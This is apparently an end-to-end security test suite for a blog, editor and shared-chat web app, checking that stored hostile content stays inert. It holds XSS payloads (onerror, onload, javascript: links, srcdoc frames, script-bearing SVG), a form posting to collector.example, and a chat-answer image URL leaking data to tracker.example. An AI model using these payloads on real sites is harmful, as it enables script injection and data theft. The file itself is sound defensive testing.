// Hostile stored content against the built page in Chromium: articles, editor blocks, shared chats and
// uploads that try to run script, restyle or cover the page, pose as the desktop bridge, load
// pictures from elsewhere or freeze the page, served by the fake API as the service would.
import { readFileSync } from 'node:fs';
import { resolve } from 'node:path';
import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { useE2e, type E2eSiteOptions } from '../test/e2e-fixture';
import { loadedAll } from '../test/page-waits';
import { fakePublicPages, fakeSession, fakeStudio } from '../test/fake-api';
import { SITE, type Site, waitBooted } from '../test/site-page';

const e2e = useE2e();

let site: Site | undefined;

const RAN = `window.__ran = (window.__ran || []).concat`;
// Uploads a visitor could make: each, if it ever ran, leaves its name in `window.__ran`.
const UPLOADS = {
  'evil-js': { contentType: 'text/javascript', body: Buffer.from(`${RAN}('uploaded script');`) },
  'evil-svg': {
    contentType: 'image/svg+xml',
    body: Buffer.from(
      `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40" onload="${RAN}('svg')"><script>${RAN}('svg script')</script><rect width="40" height="40" fill="red"/></svg>`,
    ),
  },
  'evil-html': { contentType: 'text/html', body: Buffer.from(`<script>${RAN}('html file')</script>`) },
  'pic-png': {
    contentType: 'image/png',
    body: Buffer.from(
      'iVBORw0KGgoAAAANSUhEUgAAAAgAAAAICAIAAABLbSncAAAAEUlEQVR4nGPIivqAFTEMLQkAdb5tAR0kItYAAAAASUVORK5CYII=',
      'base64',
    ),
  },
};

const HOSTILE_HTML =
  '<p>Первый абзац.</p>' +
  `<img src="/nope.png" onerror="${RAN}('onerror')">` +
  `<svg onload="${RAN}('inline svg')"><circle r="4"/></svg>` +
  `<iframe srcdoc="<script src='/api/files/evil-js'></script>"></iframe>` +
  `<iframe src="/api/files/evil-html"></iframe>` +
  `<a href="javascript:${RAN}('link')">ссылка</a>` +
  '<a href="/api/files/evil-svg">файл</a>' +
  '<style>body { display: none !important; }</style>' +
  '<div class="overlay" style="position: fixed; inset: 0; z-index: 9999; background: red; color: blue">накрытие</div>' +
  '<form action="https://collector.example/post" method="post"><input name="q"><button>Отправить</button></form>' +
  '<div id="korvel">не мост</div>' +
  `<object data="/api/files/evil-svg" type="image/svg+xml"></object>` +
  '<h2 id="plan">План</h2><p><a href="#plan">к плану</a></p>';

async function open(options: E2eSiteOptions = {}): Promise<Site> {
  site = await e2e.open({ ...options, seed: { ...options.seed, files: { ...UPLOADS } } });
  return site;
}

const ran = (page: Page) => page.evaluate<string[]>('window.__ran || []');

describe('stored article HTML', () => {
  it('shows the public article with nothing of it run, framed, submitted, restyling the page or posing as the bridge', async () => {
    const { api, page, visit } = await open();
    fakePublicPages(api.state).articles[0]!.contentHtml = HOSTILE_HTML;
    const slug = String(fakePublicPages(api.state).articles[0]!.slug);
    await visit(`/blog/${slug}`);
    const prose = page.locator('.k-blog-prose');
    await prose.getByText('Первый абзац.').waitFor();
    await prose.getByText('накрытие').waitFor();

    expect(await prose.locator('script, style, iframe, frame, object, embed, form, input, button, svg').count()).toBe(
      0,
    );
    expect(await prose.locator('[onerror], [onload], [href^="javascript:"]').count()).toBe(0);
    expect(await page.evaluate<string>('getComputedStyle(document.body).display')).not.toBe('none');
    expect(
      await page.evaluate<string>(
        `getComputedStyle([...document.querySelectorAll('.k-blog-prose div')].find((el) => el.textContent === 'накрытие')).position`,
      ),
    ).toBe('static');
    expect(await page.locator('[id="korvel"]').count()).toBe(0);
    expect(await page.evaluate<boolean>('"korvel" in window')).toBe(false);
    // A stored file is a download, and in-page anchors follow the ids' prefix.
    expect(await prose.getByText('файл').getAttribute('download')).not.toBeNull();
    const anchor = await prose.getByText('к плану').getAttribute('href');
    expect(await page.locator(`[id="${anchor!.slice(1)}"]`).count()).toBe(1);
    await loadedAll(page);
    expect(await ran(page)).toEqual([]);
  });

  it('keeps a hostile id away from the sign-in: "Войти" signs in on the page, never in the desktop window', async () => {
    const { api, page, visit } = await open();
    fakePublicPages(api.state).articles[0]!.contentHtml = '<p id="korvel">Абзац</p><p name="korvel">Ещё</p>';
    await visit(`/blog/${String(fakePublicPages(api.state).articles[0]!.slug)}`);
    await page.locator('.k-blog-prose').getByText('Абзац').waitFor();
    await page.getByRole('link', { name: 'Войти' }).first().click();
    await expect.poll(() => new URL(page.url()).pathname).toBe('/login');
    await page.getByRole('textbox').first().waitFor();
    expect(new URL(page.url()).pathname).toBe('/login');
  });

  it('renders stored editor blocks in the studio with nothing of them run', async () => {
    const blogger = fakeSession({
      id: 'u-blog',
      email: 'author@korvel.ru',
      displayName: 'Анна',
      avatarUrl: null,
      isGuest: false,
      roles: ['Blogger'],
    });
    const { api, page, visit } = await open({ session: blogger });
    const article = fakeStudio(api.state).articles[0]!;
    article.contentJson = JSON.stringify({
      blocks: [
        { id: 'p1', type: 'paragraph', data: { text: `Текст <img src=x onerror="${RAN}('block img')">` } },
        {
          id: 'p2',
          type: 'paragraph',
          data: { text: `<iframe srcdoc="<script src='/api/files/evil-js'></script>"></iframe>рамка` },
        },
        { id: 'h1', type: 'header', data: { text: `<svg onload="${RAN}('header svg')"></svg>Заголовок`, level: 2 } },
        {
          id: 'q1',
          type: 'quote',
          data: {
            text: `<a href="javascript:${RAN}('quote link')">цитата</a>`,
            caption: '<b onmouseover="x">подпись</b>',
          },
        },
        {
          id: 'l1',
          type: 'list',
          data: { style: 'unordered', items: [{ content: `<img src=x onerror="${RAN}('list')">пункт`, items: [] }] },
        },
        { id: 't1', type: 'table', data: { content: [[`<img src=x onerror="${RAN}('table')">ячейка`]] } },
        { id: 'c1', type: 'code', data: { code: '<script>keep as text</script>' } },
      ],
    });
    await visit(`/studio/${article.id}`);
    await page.locator('.ce-paragraph', { hasText: 'Текст' }).waitFor();
    await page.locator('.ce-block', { hasText: 'ячейка' }).waitFor();
    const editor = page.locator('.k-article-editor');
    expect(
      await editor
        .locator('iframe, svg:not(.ce-popover svg):not([class*="icon"]) script, [onerror], [onload], [onmouseover]')
        .count(),
    ).toBe(0);
    expect(await editor.locator('.ce-block iframe, .ce-block [href^="javascript:"]').count()).toBe(0);
    expect(await editor.locator('textarea').first().inputValue()).toBe('<script>keep as text</script>');
    await loadedAll(page);
    expect(await ran(page)).toEqual([]);
  });
});

describe('the content policy, as built', () => {
  const builtPolicy = () => {
    const html = readFileSync(resolve('dist/index.html'), 'utf8');
    return /http-equiv="Content-Security-Policy"\s+content="([^"]*)"/.exec(html)?.[1] ?? '';
  };

  it('names scripts by the assets path, denies frames and plug-ins, and names no local address', () => {
    const directives = new Map(
      builtPolicy()
        .split('; ')
        .map((d) => [d.split(' ')[0]!, d.split(' ').slice(1)]),
    );
    expect(directives.get('script-src')!.every((source) => source.endsWith('/assets/'))).toBe(true);
    expect(directives.get('object-src')).toEqual(["'none'"]);
    expect(directives.get('frame-src')).toEqual(["'none'"]);
    expect(directives.get('child-src')).toEqual(["'none'"]);
    expect(builtPolicy()).not.toMatch(/localhost|127\.0\.0\.1|\[::1\]/);
  });

  it('refuses an uploaded script, a srcdoc frame and an uploaded SVG on the page, in header and meta alike', async () => {
    const { page } = await open();
    const answer = await page.goto(SITE + '/chat');
    await waitBooted(page);
    const header = answer!.headers()['content-security-policy'] ?? '';
    expect(header).toContain(`script-src ${SITE}/assets/`);
    expect(header).toContain("frame-ancestors 'none'");
    const violations: string[] = [];
    await page.exposeFunction('__violation', (directive: string) => violations.push(directive));
    await page.evaluate(`(() => {
      document.addEventListener('securitypolicyviolation', (e) => window.__violation(e.effectiveDirective));
      const script = document.createElement('script');
      script.src = '/api/files/evil-js';
      document.body.append(script);
      const frame = document.createElement('iframe');
      frame.srcdoc = "<script src='/api/files/evil-js'></scr" + "ipt><script>${RAN}('srcdoc inline')</scr" + "ipt>";
      document.body.append(frame);
      const svgFrame = document.createElement('iframe');
      svgFrame.src = '/api/files/evil-svg';
      document.body.append(svgFrame);
      const object = document.createElement('object');
      object.data = '/api/files/evil-svg';
      object.type = 'image/svg+xml';
      document.body.append(object);
      const embed = document.createElement('embed');
      embed.src = '/api/files/evil-svg';
      document.body.append(embed);
    })()`);
    await expect.poll(() => violations.includes('script-src-elem')).toBe(true);
    await expect.poll(() => violations.includes('frame-src')).toBe(true);
    await expect.poll(() => violations.includes('object-src')).toBe(true);
    await loadedAll(page);
    expect(await ran(page)).toEqual([]);
    const frameRan = await page
      .frames()
      .reduce<Promise<string[]>>(
        async (all, frame) => [
          ...(await all),
          ...((await frame.evaluate('window.__ran || []').catch(() => [])) as string[]),
        ],
        Promise.resolve([]),
      );
    expect(frameRan).toEqual([]);
  });
});

function sharedChat(api: Site['api'], messages: unknown[]): void {
  fakePublicPages(api.state).sharedChats.set('hostile', { title: 'Снимок', messages });
}

describe('a shared chat', () => {
  it('opens a shared picture in the viewer and downloads a file, never opening a file address as a page', async () => {
    const { api, context, page, visit } = await open();
    sharedChat(api, [
      {
        id: 'u1',
        role: 1,
        content: 'Смотри',
        attachments: [
          { kind: 'image', url: '/api/files/evil-svg', fileName: 'picture.svg' },
          { kind: 'file', url: '/api/files/evil-html', fileName: 'page.html' },
        ],
      },
    ]);
    const opened: string[] = [];
    context.on('page', (other) => opened.push(other.url()));
    await visit('/share/hostile');
    await page.getByRole('button', { name: 'picture.svg' }).click();
    await page.getByRole('dialog').locator('[data-ui="lightbox-image"]').waitFor();
    expect(await page.getByRole('link', { name: 'page.html' }).getAttribute('download')).toBe('page.html');
    await page.keyboard.press('Escape');
    expect(new URL(page.url()).pathname).toBe('/share/hostile');
    expect(opened).toEqual([]);
    expect(await ran(page)).toEqual([]);
  });

  it('holds an answer’s picture from another site until a click, and loads the site’s own at once', async () => {
    const { api, context, page, visit } = await open();
    const foreign: string[] = [];
    await context.route('https://tracker.example/**', (route) => {
      foreign.push(route.request().url());
      return route.fulfill({ status: 200, contentType: 'image/png', body: UPLOADS['pic-png'].body });
    });
    sharedChat(api, [
      {
        id: 'a1',
        role: 2,
        content: 'Вот: ![чужая](https://tracker.example/p.png?data=secret) и ![своя](/api/files/pic-png)',
        attachments: [],
      },
    ]);
    await visit('/share/hostile');
    const held = page.getByRole('button', { name: /tracker\.example/ });
    await held.waitFor();
    await page.locator('img[alt="своя"]').waitFor();
    await expect.poll(() => page.evaluate<number>(`document.querySelector('img[alt="своя"]').naturalWidth`)).toBe(8);
    expect(foreign).toEqual([]);
    await held.click();
    await page.locator('img[alt="чужая"]').waitFor();
    await expect.poll(() => foreign.length).toBe(1);
  });

  it.each([
    ["'*a_' repeated, 100 KB", '*a_'.repeat(34_000)],
    ['3,000 nested quotes', '> '.repeat(3000) + 'дно'],
    ['3,000 nested list items', '- '.repeat(3000) + 'дно'],
    ['a 1 MB code fence with no language', '```\n' + 'let value = compute(1) + "text";\n'.repeat(30_000) + '```'],
    ['50 KB of inline maths', '$\\frac{a_1}{b^2} + \\sqrt{x}$ и '.repeat(1_600)],
    ['unclosed TeX brackets, 200 KB', '\\(a \\[b '.repeat(25_000)],
  ])('draws %s whole, with no error screen', async (_shape, content) => {
    const { api, page, visit } = await open();
    // The page boots on a small shared chat first, so the hostile answer arrives in a running page.
    fakePublicPages(api.state).sharedChats.set('warm', {
      title: 'Разогрев',
      messages: [{ id: 'w1', role: 2, content: 'Формула $x^2$ и код:\n\n```js\nlet a = 1;\n```', attachments: [] }],
    });
    sharedChat(api, [{ id: 'a1', role: 2, content: content + '\n\nКонец ответа.', attachments: [] }]);
    await visit('/share/warm');
    await page.locator('.katex').first().waitFor();
    await page.evaluate(`history.pushState(null, '', '/share/hostile');
      dispatchEvent(new PopStateEvent('popstate'));`);
    await page.getByText('Конец ответа.').waitFor({ timeout: 30_000 });
    expect(await page.getByText('Что-то пошло не так').count()).toBe(0);
    expect(
      await page
        .locator(
          'blockquote blockquote blockquote blockquote blockquote blockquote blockquote blockquote blockquote blockquote blockquote blockquote blockquote blockquote blockquote blockquote blockquote blockquote',
        )
        .count(),
    ).toBe(0);
  });
});
